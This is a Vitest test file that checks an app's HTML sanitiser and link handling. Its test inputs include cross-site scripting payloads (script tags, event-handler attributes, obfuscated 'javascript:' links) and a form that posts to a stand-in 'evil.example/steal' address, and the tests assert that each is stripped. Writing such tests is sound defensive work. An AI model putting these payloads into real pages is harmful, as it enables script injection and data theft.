// @vitest-environment happy-dom
import { afterEach, beforeAll, describe, expect, it, vi } from 'vitest';
import { registry, tqModule } from '../../lib/module';
import '../format-text';
import type { TqFormatText } from '../format-text';
import { attributeChecks, loadSanitizer, safeUrl, sanitizeSiteMarkup } from '../format-text-sanitize';
import { megabyteMarkup, parserBreakers } from './markup-cases';

const siteUrl = 'https://school.example';
/**
 * Claims only addresses with the lesson path, so the tests get both outcomes from it: a link
 * handled in the app and one left for `openInBrowser`.
 */
const handleLink = vi.fn(async (url: string) => url.includes('/mod/lesson/'));
const openInBrowser = vi.fn(async () => undefined);
const site = {
  getId: () => 's1',
  getURL: () => siteUrl,
  openInBrowserWithAutoLoginIfSameSite: openInBrowser,
  fetchFile: vi.fn(async () => new Response('img')),
};

// `html` sanitises synchronously, so the sanitiser has to be loaded before the first test runs.
beforeAll(() => loadSanitizer());

// The current site and a site looked up by id are the same object here, so either way of asking
// gives the same `fetchFile` and `openInBrowser` mocks.
beforeAll(() => {
  tqModule('formatTextTest', [])
    .service('$tqContentLinksHelper', [], () => ({ handleLink }))
    .service('$tqSitesManager', [], () => ({ getCurrentSite: () => site, getSite: async () => site }));
  registry.bootstrap('formatTextTest');
});

// Takes mounted elements off the page and forgets recorded calls, so that a "not called" check
// sees only its own test. The mocks keep their implementations.
afterEach(() => {
  document.body.replaceChildren();
  vi.clearAllMocks();
});

/**
 * Sanitises markup into a detached div that the tests can query. `options` is spread last, so a
 * test can replace the base address too.
 */
function html(markup: string, options = {}): HTMLElement {
  const div = document.createElement('div');
  div.append(sanitizeSiteMarkup(markup, { baseUrl: siteUrl, ...options }));
  return div;
}

/**
 * Sets all properties before the element joins the page, so that its first render already has
 * them.
 */
async function mount(text: string, props: Partial<TqFormatText> = {}): Promise<TqFormatText> {
  const el = document.createElement('tq-format-text');
  Object.assign(el, props, { text });
  document.body.append(el);
  await el.updateComplete;
  // `updateComplete` covers the element's own render, but the box may be filled later, so this
  // polls for it. A text that leaves the box empty would end in a timeout.
  await vi.waitFor(() => expect(el.querySelector('.tq-format-text-box')?.childNodes.length).toBeGreaterThan(0));
  return el;
}

describe('site markup sanitising', () => {
  it.each([
    ['<p>a</p><script>alert(1)</script>', 'script'],
    ['<img src="x.png" onerror="alert(1)">', '[onerror]'],
    ['<p onclick="steal()">p</p>', '[onclick]'],
    ['<iframe srcdoc="<p>evil</p>"></iframe>', 'iframe'],
    ['<style>body{display:none}</style>', 'style'],
    ['<base href="https://evil.example/">', 'base'],
    ['<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>', '[*|href^="javascript"]'],
    ['<object data="x.swf"></object><embed src="x.swf">', 'object, embed'],
    [
      '<img data-tq-src="javascript:alert(1)"><video data-tq-poster="https://evil.example/p.png"></video>',
      '[data-tq-src], [data-tq-poster]',
    ],
  ])('removes the dangerous part of %s', (markup, selector) => {
    const out = html(markup);
    expect(out.querySelector(selector.replace('[*|href^="javascript"]', 'a[href^="javascript"]'))).toBeNull();
    // Besides the selector, the words of the attack must be gone from the whole markup, whichever
    // attribute or text held them.
    expect(out.innerHTML).not.toMatch(/alert|steal|evil/);
  });

  it('prefixes id and name so that site markup cannot shadow the app globals or form members', () => {
    const out = html('<img id="tqApp" name="getElementById"><form id="f"><input name="action"></form><label for="a">x</label>');
    document.body.append(out);
    // Browsers expose some named elements, images among them, as properties of `document`; without
    // the prefix this image could hide the real `getElementById`.
    expect(typeof document.getElementById).toBe('function');
    expect(out.querySelector('img')?.id).toBe('user-content-tqApp');
    expect(out.querySelector('img')?.getAttribute('name')).toBe('user-content-getElementById');
    // The label's `for` gets the same prefix as the ids, so a label still finds its field.
    expect(out.querySelector('label')?.getAttribute('for')).toBe('user-content-a');
  });

  it('turns forms inert: no form, no submit, no action anywhere', () => {
    const out = html(
      '<form action="https://evil.example/steal" method="post"><input type="submit" formaction="https://evil.example"><button>Go</button><input name="q" form="appform"></form>',
    );
    expect(out.querySelector('form')).toBeNull();
    expect(out.querySelector('.tq-site-form')).not.toBeNull();
    expect(out.querySelector('input')?.getAttribute('type')).toBe('button');
    // A button without a type submits by default, so the type has to be written out.
    expect(out.querySelector('button')?.getAttribute('type')).toBe('button');
    // `form="appform"` would tie the field to a form elsewhere on the page by its id, so that
    // attribute goes as well.
    expect(out.innerHTML).not.toMatch(/evil|formaction|appform/);
  });

  it('parks media addresses so that nothing loads before the app fetches it', () => {
    const out = html('<img src="/pluginfile.php/1/mod_page/content/0/a.png" srcset="b.png 2x"><video poster="p.png"></video>');
    const img = out.querySelector('img')!;
    // An image starts loading as soon as it has a `src`, even outside the page. The address
    // therefore waits in `data-tq-src`, made absolute against the site.
    expect(img.hasAttribute('src')).toBe(false);
    expect(img.hasAttribute('srcset')).toBe(false);
    expect(img.getAttribute('data-tq-src')).toBe(`${siteUrl}/pluginfile.php/1/mod_page/content/0/a.png`);
    expect(out.querySelector('video')?.getAttribute('data-tq-poster')).toBe(`${siteUrl}/p.png`);
  });

  // The second case still counts as a script link because URL parsing drops leading spaces and
  // inner tabs. A bare fragment is returned as it is, not made absolute.
  it.each([
    ['javascript:alert(1)', undefined],
    [' java\tscript:alert(1)', undefined],
    ['data:text/html,<script>x</script>', undefined],
    ['vbscript:x', undefined],
    ['/course/view.php?id=2', `${siteUrl}/course/view.php?id=2`],
    ['https://other.example/x', 'https://other.example/x'],
    ['#part2', '#part2'],
  ])('judges the link %s', (value, expected) => {
    expect(safeUrl(value, 'href', siteUrl)).toBe(expected);
  });

  it('keeps only the custom elements the caller allows', () => {
    const out = html('<tqa-mod-data-field field="3" onclick="x()">f</tqa-mod-data-field><tq-app>shell</tq-app>', {
      allowElements: ['tqa-mod-data-field'],
    });
    const field = out.querySelector('tqa-mod-data-field');
    expect(field?.getAttribute('field')).toBe('3');
    expect(field?.hasAttribute('onclick')).toBe(false);
    expect(out.querySelector('tq-app')).toBeNull();
    // An element that is not allowed loses its tag but not its words.
    expect(out.textContent).toContain('shell');
  });
});

describe("the app's own elements in generated markup", () => {
  // A declared element lists the attributes it may keep, each with a check that its value must
  // pass.
  const action = {
    tag: 'tqa-mod-data-action',
    attributes: { action: attributeChecks.oneOf('edit', 'delete', 'more'), entry: attributeChecks.integer },
  };

  it('keeps exactly the declared attributes whose values pass, the blocked name `action` included', () => {
    const out = html(
      '<tqa-mod-data-action action="delete" entry="12" mode="list" onclick="x()" style="position:fixed" href="javascript:x"></tqa-mod-data-action>',
      { allowElements: [action] },
    );
    const el = out.querySelector('tqa-mod-data-action')!;
    // `mode` looks harmless but is not declared, so it goes with the rest. The names are sorted so
    // that their order does not matter.
    expect(el.getAttributeNames().sort()).toEqual(['action', 'entry']);
    expect([el.getAttribute('action'), el.getAttribute('entry')]).toEqual(['delete', '12']);
  });

  // Attributes are judged one by one: a bad `entry` does not cost the element its valid `action`.
  // An empty value fails both checks.
  it.each([
    { attrs: 'action="steal" entry="12"', kept: ['entry'] },
    { attrs: 'action="edit" entry="12; drop"', kept: ['action'] },
    { attrs: 'action="" entry=""', kept: [] },
  ])('drops a declared attribute whose value fails: $attrs', ({ attrs, kept }) => {
    const out = html(`<tqa-mod-data-action ${attrs}></tqa-mod-data-action>`, { allowElements: [action] });
    expect(out.querySelector('tqa-mod-data-action')!.getAttributeNames().sort()).toEqual(kept);
  });

  it("removes site-written copies of the app's elements the caller did not allow, keeping their words", () => {
    const out = html('<tq-format-text>one</tq-format-text><tqa-mod-data-field field="1">two</tqa-mod-data-field><p action="x">three</p>', {
      allowElements: [action],
    });
    expect(out.querySelector('tq-format-text, tqa-mod-data-field')).toBeNull();
    // Declaring `action` for one tag does not allow it on others.
    expect(out.querySelector('p')!.hasAttribute('action')).toBe(false);
    expect(out.textContent).toBe('onetwothree');
  });

  it('refuses to declare an event attribute', () => {
    // The check accepts every value, yet the call throws: the attribute's name alone rules it out,
    // and the message gives that name.
    expect(() => html('<tqa-x></tqa-x>', { allowElements: [{ tag: 'tqa-x', attributes: { onclick: () => true } }] })).toThrow(/onclick/);
  });
});

describe('markup that breaks parsers', () => {
  it.each(parserBreakers)('$name: the words stay, the dangerous parts go', ({ markup, visible, absent }) => {
    const out = html(markup);
    for (const text of visible) expect(out.textContent).toContain(text);
    for (const selector of absent) expect(out.querySelector(selector)).toBeNull();
  });

  it('a megabyte of text is shown whole', () => {
    const out = html(megabyteMarkup);
    expect(out.textContent!.length).toBeGreaterThan(1_000_000);
    // The length alone would not show that the end survived, so the closing words are looked for
    // too.
    expect(out.textContent).toContain('last words');
  });

  // The event attribute in `allowElements` makes the sanitiser throw, which forces the fallback.
  // There the tags are dropped and the entity is decoded, so the reader sees a plain ampersand.
  it('shows the words as plain text, and logs, when the markup cannot be sanitised at all', async () => {
    const el = await mount('<p>Keep <b>these</b> &amp; words</p>', {
      allowElements: [{ tag: 'tqa-x', attributes: { onclick: () => true } }],
    });
    const box = el.querySelector('.tq-format-text-box')!;
    expect(box.textContent).toBe('Keep these & words');
    expect(box.querySelector('p, b')).toBeNull();
  });
});

describe('tq-format-text', () => {
  it('hands a link to the link handlers first, else opens it outside the app', async () => {
    const el = await mount('<a href="/mod/lesson/view.php?id=1">lesson</a> <a href="https://other.example/page">other</a>');
    const [lesson, other] = el.querySelectorAll('a');
    // `dispatchEvent` returns false when a listener cancelled the event, so the result tells
    // whether the browser would still follow the link.
    const click = (a: Element) => a.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));

    expect(click(lesson)).toBe(false); // the browser's own navigation is cancelled
    // The handler gets the absolute address, although the markup held a relative one. It runs
    // after the click returns, hence the wait.
    await vi.waitFor(() => expect(handleLink).toHaveBeenCalledWith(`${siteUrl}/mod/lesson/view.php?id=1`, undefined));
    expect(openInBrowser).not.toHaveBeenCalled();

    click(other);
    await vi.waitFor(() => expect(openInBrowser).toHaveBeenCalledWith('https://other.example/page'));
  });

  it('never follows a javascript: link', async () => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    const el = await mount('<a href="javascript:alert(document.domain)">x</a><p>y</p>');
    const link = el.querySelector('a')!;
    expect(link.hasAttribute('href')).toBe(false);
    link.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
    // A call that must not happen cannot be waited for, so this leaves a late one a moment to show
    // up.
    await new Promise((r) => setTimeout(r, 10));
    expect(handleLink).not.toHaveBeenCalled();
    expect(open).not.toHaveBeenCalled();
  });

  it('gives allowed live elements the scope of the screen', async () => {
    const scope = { fields: [1] };
    const el = await mount('<tqa-mod-data-field field="1"></tqa-mod-data-field>', { allowElements: ['tqa-mod-data-field'], scope });
    // `toBe` asks for the very same object, so a copy of the scope would fail.
    expect((el.querySelector('tqa-mod-data-field') as unknown as { tqScope: unknown }).tqScope).toBe(scope);
  });

  it('fetches site images with the token in a header and shows them from a local address', async () => {
    const createObjectURL = vi.fn(() => 'blob:local-1');
    // The fixed result makes the local address easy to recognise. It is assigned on the global
    // `URL`, so it stays there after this test.
    Object.assign(URL, { createObjectURL, revokeObjectURL: vi.fn() });
    const el = await mount('<img src="/pluginfile.php/5/mod_page/content/0/a.png" alt="a">');
    await vi.waitFor(() => expect(el.querySelector('img')?.getAttribute('src')).toBe('blob:local-1'));
    // The fetch uses the absolute form of the address in the markup, while the image itself only
    // ends up with the local one.
    expect(site.fetchFile).toHaveBeenCalledWith(`${siteUrl}/pluginfile.php/5/mod_page/content/0/a.png`);
  });
});
